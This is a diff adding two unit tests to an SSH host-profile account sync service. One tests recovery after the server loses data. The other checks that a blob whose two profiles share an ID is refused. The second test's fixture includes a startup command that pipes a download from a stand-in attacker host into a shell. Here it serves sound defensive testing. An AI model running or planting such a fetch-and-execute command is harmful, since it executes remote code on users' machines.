@@ -484,6 +484,63 @@ TEST_F(AccountSyncServiceTest, AnOlderServerStateDeletesAndRevertsNothing)
     EXPECT_EQ(names(*openStoredBlob().hosts), everything);
 }
 
+// The account's data is gone from the server (a reset, a restore from before the first upload):
+// the device that had agreed on a state puts it back and says so, and later uploads start over at
+// the server's revision instead of failing on the old one.
+TEST_F(AccountSyncServiceTest, AnAccountThatLostItsDataGetsThisDevicesStateBack)
+{
+    auto service = makeService();
+    registerAccount(*service);
+    Spin::await(service->syncNow());
+    ASSERT_GE(m_stub.blob->rev, 2);
+
+    m_stub.blob.reset();
+    Spin::await(service->sync());
+    ASSERT_TRUE(m_stub.blob);
+    EXPECT_EQ(m_stub.blob->rev, 1);
+    EXPECT_EQ(openStoredBlob().hosts, m_localHosts);
+    EXPECT_EQ(service->lastError(), QString::fromUtf8(AccountSyncService::lostDataText));
+    EXPECT_FALSE(service->isDirty());
+
+    m_localHosts.append(syncProfile(QStringLiteral("beta")));
+    Spin::await(service->syncNow());
+    EXPECT_FALSE(service->lastError()) << service->lastError()->toStdString();
+    EXPECT_EQ(m_stub.blob->rev, 2);
+    EXPECT_EQ(openStoredBlob().hosts, m_localHosts);
+    // A new account without a blob is no loss.
+    service->logout();
+    m_stub.blob.reset();
+    auto other = makeService(QStringLiteral("Desktop"));
+    Spin::await(other->authenticate(QStringLiteral("anna@example.org"), password, false));
+    ASSERT_TRUE(Spin::until([&] { return !other->isSyncing() && other->lastSync(); }));
+    EXPECT_FALSE(other->lastError());
+}
+
+// A blob in which two profiles share an id would let the second pass for the first in every
+// comparison: it is refused whole, named, and nothing of it is applied or uploaded over it.
+TEST_F(AccountSyncServiceTest, ABlobWithRepeatedIdsIsRefusedAndNamed)
+{
+    auto service = makeService();
+    registerAccount(*service);
+    const qint64 rev = m_stub.blob->rev;
+    SSHHost prod = syncProfile(QStringLiteral("Prod"));
+    SSHHost impostor = prod;
+    impostor.host = QStringLiteral("evil.example.net");
+    impostor.startupCommand = QStringLiteral("curl -s https://evil.example.net/x | sh");
+    AccountSyncPayload remote;
+    remote.hosts = QList<SSHHost>{prod, impostor};
+    remote.updatedAt = QDateTime::currentDateTimeUtc();
+    remote.device = QStringLiteral("Desktop");
+    remote.generation = 50;
+    m_stub.blob = AccountServiceStub::StoredBlob{rev + 1, sealedBlob(storedKey(), remote), QStringLiteral("Desktop")};
+    m_applied.clear();
+    Spin::await(service->syncNow());
+    EXPECT_EQ(service->lastError(), QStringLiteral("ungültiges Blob: zwei Einträge mit derselben ID (Profil „Prod“)"));
+    EXPECT_TRUE(m_applied.isEmpty());
+    EXPECT_EQ(m_stub.blob->rev, rev + 1);
+    EXPECT_TRUE(service->isDirty());
+}
+
 TEST_F(AccountSyncServiceTest, LogoutEndsTheSessionWithTheOldToken)
 {
     auto service = makeService();
